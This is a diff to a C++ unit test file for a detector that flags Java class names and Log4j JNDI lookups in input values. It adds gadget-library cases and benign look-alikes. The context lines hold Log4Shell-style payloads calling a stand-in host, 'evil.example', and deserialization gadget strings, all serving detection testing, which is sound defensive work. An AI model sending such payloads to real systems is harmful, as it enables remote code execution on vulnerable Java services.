@@ -24,6 +24,9 @@ TEST(DetectJavaClass, NamesTheClass) {
       {"{\"@type\":\"com.sun.rowset.JdbcRowSetImpl\"}", "com.sun.rowset.JdbcRowSetImpl"},
       {"java%2elang%2eRuntime", "java.lang.Runtime"},
       {"java.io.BufferedReader", "java.io.BufferedReader"},
+      // The gadget libraries' root package, named alone or as a JSON key.
+      {"test=org.apache.commons", "org.apache.commons"},
+      {"{\"org.apache.commons\": \"test\"}", "org.apache.commons"},
       // Log4j JNDI lookups, also when encoded for the application to decode.
       {"${jndi:ldap://evil.example/a}", "javax.naming"},
       {"%24%7Bjndi%3Armi%3A%2F%2Fevil.example%2Fa%7D", "javax.naming"},
@@ -49,6 +52,8 @@ TEST(DetectJavaClass, OrdinaryValuesPass) {
       "a.java file",
       "price ${total} jndi: docs",
       "what is jndi:ldap",
+      "org.apache.commonsense",
+      "myorg.apache.commons",
   };
   for (const char* v : ordinary)
     EXPECT_FALSE(d::javaClass(v)) << v;
